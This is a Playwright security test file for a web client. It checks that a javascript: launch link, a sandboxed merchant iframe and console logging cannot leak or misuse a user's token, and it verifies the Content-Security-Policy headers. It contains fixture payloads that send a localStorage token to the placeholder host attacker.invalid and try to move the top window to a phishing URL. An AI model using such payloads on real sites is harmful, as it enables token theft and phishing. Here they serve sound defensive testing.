/*
 * Runs the client in a real browser against links and pages that come from outside it, and checks
 * how it behaves under its Content-Security-Policy. Tests prepare their data over the dev
 * endpoints, then open a client, passing routes, listeners or init scripts in through beforeLoad
 * where they need them. What the browser did is then read back from request and console arrays,
 * page state and recorded violations. Those arrays fill through event listeners, so a listener has
 * to be in place before the action it is to witness.
 */
import assert from 'node:assert/strict';
import { beforeEach, describe, test } from 'node:test';

import type { Page } from 'playwright-core';

// window.simulator of the simulating build
import type {} from '../../src/bridges/simulator';
import {
  CLIENT_URL,
  dev,
  eventually,
  loginAs,
  openClient,
  resetWorld,
  tabButton,
  visible,
  waitForTabs,
} from '../support';

/** Seeded: merchant 1 with an activity page; a finished match of 9999 players. */
const READY_PHONE = '13800000001';
const FINISHED_9999 = 1007;
/**
 * Matched as the exact text, so a change of this wording in the client has to be made here too.
 */
const GAME_OPEN_FAILED = '打开游戏失败, 请检查是否安装微信并登录';
/**
 * The .invalid top-level domain is reserved and resolves to no real server. A request to it still
 * raises the page's request event, so it can be counted without leaving the test machine.
 */
const ATTACKER = 'attacker.invalid';

let phoneSeq = 0;
/**
 * Builds 11 digits: the prefix 136, the last five digits of the clock and a three-digit counter.
 * With a clock ending in 00042 and a counter of 7 the number is 13600042007. The counter keeps two
 * calls in the same millisecond apart, and the prefix differs from the 135 of outage.test.ts.
 */
const freshPhone = () =>
  `136${String(Date.now() % 100000).padStart(5, '0')}${String(phoneSeq++ % 1000).padStart(3, '0')}`;

const button = (page: Page, name: string) => page.getByRole('button', { name, exact: true });

/** Every request the page (and its frames) sends to the attacker's host. */
function attackerRequests(page: Page): string[] {
  // Returned empty and filled later by the listener: callers keep the reference and read it after
  // their action. Requests sent before this call are not in it.
  const urls: string[] = [];
  page.on('request', (r) => {
    // Looks for the host anywhere in the address, so a request elsewhere that carries it in its
    // query counts too.
    if (r.url().includes(ATTACKER)) urls.push(r.url());
  });
  return urls;
}

/** Content-Security-Policy violations of the page, recorded from its first script on. */
async function recordViolations(page: Page): Promise<void> {
  // An init script runs ahead of the page's own scripts in each new document. The list therefore
  // starts afresh on a full load, and a later read covers just the current document.
  await page.addInitScript(() => {
    const seen: string[] = [];
    (window as unknown as { cspViolations: string[] }).cspViolations = seen;
    document.addEventListener('securitypolicyviolation', (e) =>
      seen.push(`${e.effectiveDirective} ${e.blockedURI}`),
    );
  });
}

/**
 * The list lives in the browser's window, so it has to be fetched with evaluate. Without
 * recordViolations the result is undefined, which fails a comparison with [] instead of passing
 * it.
 */
const violations = (page: Page) =>
  page.evaluate(() => (window as unknown as { cspViolations: string[] }).cspViolations);

/** An enrolled player of a running match, on its detail with "进入游戏" shown. */
async function atRunningMatch(options: { beforeLoad?: (page: Page) => Promise<void> } = {}) {
  const phone = freshPhone();
  // The start lies 600 s ahead, so the match is still waiting when the player is enrolled. Setting
  // status 1 afterwards makes it a running match with this player in it before the client opens.
  const match = await dev.post<{ competitionId: number }>('/dev/match', {
    merchantId: 1,
    gameType: 1,
    kind: 0,
    matchName: '外部链接',
    beginInSec: 600,
  });
  const { token } = await dev.post<{ token: string }>('/dev/login', { phone });
  await dev.post('/dev/enroll', { phone, competitionId: match.competitionId });
  await dev.post(`/dev/match/${match.competitionId}`, { status: 1 });
  const client = await openClient({
    token,
    simulator: { wechat: true },
    path: `/app/m/${match.competitionId}`,
    beforeLoad: options.beforeLoad,
  });
  await visible(button(client.page, '进入游戏'), 20000);
  return client;
}

beforeEach(async () => {
  await resetWorld();
});

describe('links and pages from outside', () => {
  test('a javascript: launch link runs nothing and sends nothing out', async () => {
    // If this ran it would leave two traces, both checked below: the ranEvil mark on window and a
    // request to the outside host.
    const evil = `javascript:(window.ranEvil=1,fetch('http://${ATTACKER}/steal?t='+localStorage.getItem('token')))`;
    const { page } = await atRunningMatch({
      async beforeLoad(p) {
        // Fetches the backend's real answer and swaps openLink alone. The other fields stay as
        // they were, so the client gets as far as judging the link.
        await p.route('**/vormin/get_url_scheme_mini_game*', async (route) => {
          const response = await route.fetch();
          const json = (await response.json()) as { data?: Record<string, unknown> };
          await route.fulfill({
            response,
            json: { ...json, data: { ...json.data, openLink: evil } },
          });
        });
      },
    });
    const sent = attackerRequests(page);
    await button(page, '进入游戏').click();
    // Waiting for the message first gives the checks below their meaning: they look once the
    // client has dealt with the link, not before.
    await visible(page.getByText(GAME_OPEN_FAILED, { exact: true }));
    assert.equal(await page.evaluate(() => (window as { ranEvil?: number }).ranEvil), undefined);
    assert.deepEqual(await page.evaluate(() => window.simulator?.openedUrls ?? []), []);
    // The i flag ignores case, so a frame with "JavaScript:" would be found as well.
    assert.equal(await page.locator('iframe[src^="javascript" i]').count(), 0);
    assert.deepEqual(sent, []);
    // The screen stays usable: the game can be asked for again.
    await visible(button(page, '进入游戏'));
  });

  test("a merchant page's top-navigating link leaves the client where it was", async () => {
    const { token } = await dev.post<{ token: string }>('/dev/login', { phone: READY_PHONE });
    const { page } = await openClient({
      token,
      async beforeLoad(p) {
        await p.route('**/pages/activity/1.html', (route) =>
          route.fulfill({
            contentType: 'text/html; charset=utf-8',
            body:
              `<!doctype html><body><a id="top" href="http://${ATTACKER}/phish" target="_top">活动详情</a>` +
              `<script>try { top.location.href = 'http://${ATTACKER}/auto'; } catch (e) {}` +
              `try { parent.document.title = 'taken'; } catch (e) { document.body.dataset.blocked = '1'; }</script></body>`,
          }),
        );
      },
    });
    const sent = attackerRequests(page);
    await waitForTabs(page);
    await page.getByTestId('shop-ad').click();
    await visible(page.getByTestId('screen-WebViewPage'));
    const frameElement = page.locator('iframe[title="商家页面"]');
    // What the list leaves out matters: without allow-same-origin the frame has an opaque origin
    // and cannot reach the parent's document, and without allow-top-navigation it cannot move the
    // top window.
    assert.equal(
      await frameElement.getAttribute('sandbox'),
      'allow-scripts allow-forms allow-popups',
    );
    assert.equal(await frameElement.getAttribute('referrerpolicy'), 'no-referrer');
    const frame = page.frameLocator('iframe[title="商家页面"]');
    // The mark is set by the last statement of the page's script, so the attempt to move the top
    // window has already been made by now.
    await visible(frame.locator('body[data-blocked="1"]'));
    const before = page.url();
    await frame.locator('#top').click();
    // The click is refused by the sandbox; the client's page is still the same document.
    await eventually(async () => assert.equal(page.url(), before));
    await visible(page.getByTestId('screen-WebViewPage'));
    assert.notEqual(await page.title(), 'taken');
    assert.deepEqual(sent, []);
    // The address in `before` was read after the script's own attempt, so comparing with it covers
    // the click alone. This line also covers the time before it.
    assert.ok(page.url().startsWith(CLIENT_URL));
  });

  test('the game credential appears in no console line, in any form', async () => {
    const lines: string[] = [];
    const certificates: string[] = [];
    const client = await atRunningMatch({
      async beforeLoad(p) {
        p.on('console', (m) => lines.push(m.text()));
        // Collects the credential from the backend's answer, so the test knows the real value to
        // search for. A body that is not JSON becomes null and is skipped.
        p.on('response', async (r) => {
          if (!r.url().includes('/vormin/get_certificate')) return;
          const body = (await r.json().catch(() => null)) as { data?: { certificate?: string } };
          if (body?.data?.certificate) certificates.push(body.data.certificate);
        });
      },
    });
    const { page } = client;
    await button(page, '进入游戏').click();
    const [url] = await eventually(async () => {
      const opened = await page.evaluate(() => window.simulator?.openedUrls ?? []);
      assert.equal(opened.length, 1);
      return opened;
    });
    assert.equal(certificates.length, 1);
    const cert = certificates[0];
    // The link and its launch query did carry it, and the console saw the exchange.
    const query = decodeURIComponent(new URL(url).searchParams.get('query') ?? '');
    // Undoes the wrapping layer by layer: searchParams decodes the link's query parameter once,
    // decodeURIComponent once more, then the fromApp= prefix is cut and the rest read as base64.
    const launchText = Buffer.from(query.replace(/^fromApp=/, ''), 'base64').toString();
    assert.ok(launchText.includes(cert));
    // Shows that console lines are being captured; with an empty list the searches below would
    // pass without proving anything.
    assert.ok(lines.some((l) => l.includes('get_url_scheme_mini_game')));
    // The raw value, its percent-encoded form, the base64 launch text and the whole link: a logged
    // line could hold the credential in one of these without matching another.
    const forms = [cert, encodeURIComponent(cert), query.replace(/^fromApp=/, ''), url];
    for (const form of forms)
      assert.deepEqual(
        lines.filter((l) => l.includes(form)),
        [],
        `a console line holds ${form.slice(0, 12)}…`,
      );
    // The encoded prefix fromApp%3D takes 10 characters, so slice(12, 40) is 28 characters from
    // inside the payload. A line that holds a shortened link is still caught, while one with the
    // prefix alone is not.
    const encodedQuery = encodeURIComponent(query);
    assert.deepEqual(
      lines.filter((l) => l.includes(encodedQuery.slice(12, 40))),
      [],
    );
  });
});

describe('the client under its Content-Security-Policy', () => {
  test('the build is served with the policy and the hosting headers', async () => {
    const res = await fetch(`${CLIENT_URL}/`);
    const html = await res.text();
    const policy = res.headers.get('content-security-policy') ?? '';
    // The semicolon right after 'self' means no further script source may follow it.
    assert.match(policy, /script-src 'self';/);
    // Browsers ignore frame-ancestors in a meta tag, so it has to come in the header. The $ also
    // requires it to be the last directive.
    assert.match(policy, /frame-ancestors 'none'$/);
    assert.match(html, /<meta http-equiv="Content-Security-Policy"/);
    assert.equal(res.headers.get('x-content-type-options'), 'nosniff');
    assert.equal(res.headers.get('referrer-policy'), 'no-referrer');
  });

  test('logs in, shows the shop, a match, its ranking and the user centre without a violation', async () => {
    const { page } = await openClient({ beforeLoad: recordViolations });
    await loginAs(page, freshPhone());
    await page.goto(`${CLIENT_URL}/app/m/${FINISHED_9999}`);
    await visible(page.getByTestId('screen-MatchPlaying'), 20000);
    await button(page, '查看排名').click();
    await visible(page.getByTestId('screen-RankList').getByTestId('rank-1'));
    await page.goBack();
    await page.goBack();
    assert.deepEqual(await violations(page), []);

    const { token } = await dev.post<{ token: string }>('/dev/login', { phone: READY_PHONE });
    const ready = await openClient({ token, beforeLoad: recordViolations });
    await waitForTabs(ready.page);
    await visible(ready.page.getByTestId('shop-ad'));
    await ready.page.getByTestId('shop-ad').click();
    await visible(ready.page.getByTestId('screen-WebViewPage'));
    // Waits for the framed page itself, so that a violation raised while loading it is recorded
    // before the list is read.
    await visible(ready.page.frameLocator('iframe[title="商家页面"]').locator('body'));
    await ready.page.goBack();
    await tabButton(ready.page, '我的').click();
    await visible(ready.page.getByTestId('screen-User'), 15000);
    assert.deepEqual(await violations(ready.page), []);
  });
});
